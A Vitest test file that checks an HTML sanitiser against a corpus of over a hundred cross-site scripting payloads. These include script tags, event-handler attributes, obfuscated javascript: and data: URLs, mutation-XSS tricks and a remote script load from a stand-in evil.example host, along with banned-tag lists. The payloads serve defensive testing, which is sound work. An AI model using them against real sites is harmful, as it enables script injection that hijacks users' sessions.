import { afterEach, beforeAll, beforeEach, describe, expect, it, vi } from 'vitest';
import { escapeText, sanitizeHtml } from './sanitize';

// Every payload calls pwn() when it gets to run.
const JS = 'pwn()';
const HANDLERS = [
  'onerror',
  'onload',
  'onclick',
  'onmouseover',
  'onfocus',
  'onanimationstart',
  'onpointerdown',
];
const HANDLER_TAGS = [
  'img src=x',
  'body',
  'svg',
  'div',
  'a href="#"',
  'input autofocus',
  'video src=x',
  'details open',
];
const SCHEMES = [
  'javascript:pwn()',
  'JaVaScRiPt:pwn()',
  ' javascript:pwn()',
  'java\tscript:pwn()',
  'java&#x09;script:pwn()',
  '&#106;avascript:pwn()',
  'javascript&colon;pwn()',
  'vbscript:pwn()',
  'data:text/html,<script>pwn()</script>',
  'data:text/html;base64,PHNjcmlwdD5wd24oKTwvc2NyaXB0Pg==',
  'data:image/svg+xml,<svg onload=pwn()>',
];
const URL_CARRIERS = [
  (u: string) => `<a href="${u}">x</a>`,
  (u: string) => `<img src="${u}">`,
  (u: string) => `<iframe src="${u}"></iframe>`,
  (u: string) => `<form action="${u}"><button>x</button></form>`,
  (u: string) => `<button formaction="${u}">x</button>`,
  (u: string) => `<svg><a xlink:href="${u}"><text>x</text></a></svg>`,
  (u: string) => `<object data="${u}"></object>`,
  (u: string) => `<embed src="${u}">`,
];

const HAND_WRITTEN = [
  '<script>pwn()</script>',
  '<SCRIPT SRC=//evil.example/x.js></SCRIPT>',
  '<scr<script>ipt>pwn()</scr</script>ipt>',
  '<script\x20type="text/javascript">pwn();</script>',
  '"><script>pwn()</script>',
  '</textarea><script>pwn()</script>',
  '<img src=x onerror=pwn()>',
  '<img src="x" onerror="pwn()"/>',
  '<img src=x:alert(alt) onerror=eval(src) alt=0>',
  '<img """><script>pwn()</script>">',
  '<svg/onload=pwn()>',
  '<svg><script>pwn()</script></svg>',
  '<svg><animate onbegin=pwn() attributeName=x dur=1s>',
  '<svg><set attributeName="onmouseover" to="pwn()"/></svg>',
  '<svg><foreignObject><img src=x onerror=pwn()></foreignObject></svg>',
  '<svg><style><img src=x onerror=pwn()></style></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror=pwn()></style></mglyph></table></mtext></math>',
  '<math><mi xlink:href="javascript:pwn()">x</mi></math>',
  '<form><math><mtext></form><form><mglyph><style></math><img src onerror=pwn()>',
  '<noscript><p title="</noscript><img src=x onerror=pwn()>">',
  '<iframe srcdoc="<script>pwn()</script>"></iframe>',
  '<iframe src="javascript:pwn()"></iframe>',
  '<object data="javascript:pwn()"></object>',
  '<embed src="javascript:pwn()">',
  '<base href="javascript:pwn()//">',
  '<meta http-equiv="refresh" content="0;url=javascript:pwn()">',
  '<link rel="stylesheet" href="javascript:pwn()">',
  '<style>@import "javascript:pwn()";</style>',
  '<div style="background:url(javascript:pwn())">x</div>',
  '<div style="width:expression(pwn())">x</div>',
  '<body onload=pwn()>',
  '<details open ontoggle=pwn()>',
  '<input autofocus onfocus=pwn()>',
  '<select autofocus onfocus=pwn()></select>',
  '<textarea autofocus onfocus=pwn()></textarea>',
  '<keygen autofocus onfocus=pwn()>',
  '<video><source onerror=pwn()></video>',
  '<audio src=x onerror=pwn()>',
  '<marquee onstart=pwn()>x</marquee>',
  '<isindex type=image src=1 onerror=pwn()>',
  '<table background="javascript:pwn()">',
  '<a href="javascript:pwn()">x</a>',
  '<a href="  javascript:pwn()">x</a>',
  '<a href="jav&#x0A;ascript:pwn()">x</a>',
  '<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;:pwn()">x</a>',
  '<a href="data:text/html,<script>pwn()</script>">x</a>',
  '<a href=# onclick=pwn()>x</a>',
  '<a target=_blank href="https://evil.example/">x</a>',
  '<div onmouseover="pwn()">hover</div>',
  '<div id="x" onclick=pwn()>x</div>',
  '<p onpointerenter=pwn()>x</p>',
  '<b onanimationstart=pwn() style="animation:x 1s">x</b>',
  '<template><script>pwn()</script></template>',
  '<xss onclick=pwn()>x</xss>',
  '<img src=x onerror=&#112;&#119;&#110;&#40;&#41;>',
  '<img src=x onerror="&#x70;wn()">',
  '<img src=`x` onerror=pwn()>',
  '<img/src=x/onerror=pwn()>',
  '<img src=x onerror\x0B=pwn()>',
  '<<img src=x onerror=pwn()>>',
  '<img src="x"\nonerror="pwn()">',
  '<!--<img src=x onerror=pwn()>-->',
  '<!--><img src=x onerror=pwn()>-->',
  '<![CDATA[<img src=x onerror=pwn()>]]>',
  '<?xml version="1.0"?><img src=x onerror=pwn()>',
  '<div><img src=x onerror=pwn()',
  '<p>unclosed <b>bold <img src=x onerror=pwn()',
  '<a href="https://ok.example/" onclick="pwn()">x</a>',
  '<button formaction="javascript:pwn()">x</button>',
  '<form action="javascript:pwn()"><input type=submit></form>',
  '<svg><a xlink:href="javascript:pwn()"><text x=20 y=20>x</text></a></svg>',
  '<svg><use href="data:image/svg+xml,<svg id=x onload=pwn()>#x"/></svg>',
  '<div data-bind="pwn()" data-onclick="pwn()">x</div>',
  '<img src="x" srcset="javascript:pwn() 1x">',
  '<a ping="https://evil.example/track" href="https://ok.example/">x</a>',
  '<x-y onclick=pwn()>x</x-y>',
  '<div is="x" onclick=pwn()>x</div>',
  '<svg><desc><![CDATA[</desc><script>pwn()</script>]]></svg>',
  '<math href="javascript:pwn()">x</math>',
  '<img src=x id=pwn name=pwn>',
];

const CORPUS: string[] = [
  ...HAND_WRITTEN,
  ...HANDLER_TAGS.flatMap((tag) => HANDLERS.map((h) => `<${tag} ${h}=${JS}>x`)),
  ...SCHEMES.flatMap((u) => URL_CARRIERS.map((carry) => carry(u))),
];

const URL_ATTRS = ['href', 'src', 'action', 'formaction', 'xlink:href', 'data', 'background', 'srcset'];
const BANNED_TAGS = [
  'script',
  'style',
  'iframe',
  'object',
  'embed',
  'base',
  'meta',
  'link',
  'svg',
  'math',
  'form',
  'input',
  'button',
  'textarea',
  'select',
  'template',
  'noscript',
];

/** Renders markup as a v-html binding would, then fires the events a user or the page would cause. */
function render(html: string): HTMLElement {
  const host = document.createElement('div');
  document.body.append(host);
  // Scripts are re-created so they run once inserted, unlike innerHTML: the harsher case.
  host.append(document.createRange().createContextualFragment(html));
  for (const old of host.querySelectorAll('script')) {
    const s = document.createElement('script');
    s.textContent = old.textContent;
    old.replaceWith(s);
  }
  for (const el of [host, ...host.querySelectorAll('*')]) {
    for (const type of [
      'error',
      'load',
      'click',
      'mouseover',
      'focus',
      'toggle',
      'animationstart',
      'pointerdown',
    ]) {
      el.dispatchEvent(new Event(type));
    }
  }
  return host;
}

describe('sanitizeHtml', () => {
  // Handlers run in the page's own global: define pwn() there, reporting through the shared document.
  const pwn = vi.fn();
  beforeAll(() => {
    document.addEventListener('pwned', () => void pwn());
    const s = document.createElement('script');
    s.textContent = "window.pwn = function () { document.dispatchEvent(new Event('pwned')); };";
    document.head.append(s);
  });
  beforeEach(() => pwn.mockReset());
  afterEach(() => {
    document.body.innerHTML = '';
  });

  it('holds at least a hundred hostile payloads', () => {
    expect(new Set(CORPUS).size).toBeGreaterThanOrEqual(100);
  });

  it('the harness catches a payload that runs', () => {
    render('<img src=x onerror=pwn()>');
    render('<script>pwn()</script>');
    expect(pwn).toHaveBeenCalledTimes(2);
  });

  it.each(CORPUS)('nothing of %s runs or survives', (payload) => {
    const out = sanitizeHtml(payload);
    const host = render(out);
    expect(pwn).not.toHaveBeenCalled();
    for (const el of host.querySelectorAll('*')) {
      expect(BANNED_TAGS).not.toContain(el.localName);
      for (const a of el.attributes) {
        expect(a.name.startsWith('on'), `${a.name} on <${el.localName}>`).toBe(false);
        expect(a.name.startsWith('data-')).toBe(false);
        expect(a.name).not.toBe('style');
        if (URL_ATTRS.includes(a.name)) {
          // eslint-disable-next-line no-control-regex -- browsers skip control characters in schemes
          expect(a.value.replace(/[\s\u0000-\u001f]/g, '')).not.toMatch(/^(javascript|vbscript|data):/i);
        }
      }
      if (el.localName === 'a' && el.hasAttribute('target')) {
        expect(el.getAttribute('rel')).toBe('noopener noreferrer');
      }
    }
    // Markup sanitised twice is unchanged: no mutation left to exploit on a second parse.
    expect(sanitizeHtml(out)).toBe(out);
  });

  it('keeps ordinary rich text', () => {
    const html =
      '<p>入学条件：<b>GPA 3.0</b><br>托福 <i>90</i></p><ul><li>一</li></ul>' +
      '<a href="https://school.example/apply">申请</a><img src="https://cdn.example/a.png" alt="校园">' +
      '<a href="mailto:info@school.example">邮件</a><a href="tel:+14155550100">电话</a><a href="/about">关于</a>';
    expect(sanitizeHtml(html)).toBe(html);
  });

  it.each([
    [null, ''],
    [undefined, ''],
    [42, ''],
    [{ html: '<b>x</b>' }, ''],
    ['', ''],
    ['纯文本 & 符号', '纯文本 & 符号'],
    ['<b>粗</b> & 细', '<b>粗</b> &amp; 细'],
  ])('%j becomes %j', (input, expected) => {
    expect(sanitizeHtml(input)).toBe(expected);
  });

  it('escapeText shows markup literally', () => {
    expect(escapeText(`<b onclick="x">'&'</b>`)).toBe(
      '&lt;b onclick=&quot;x&quot;&gt;&#39;&amp;&#39;&lt;/b&gt;',
    );
  });
});
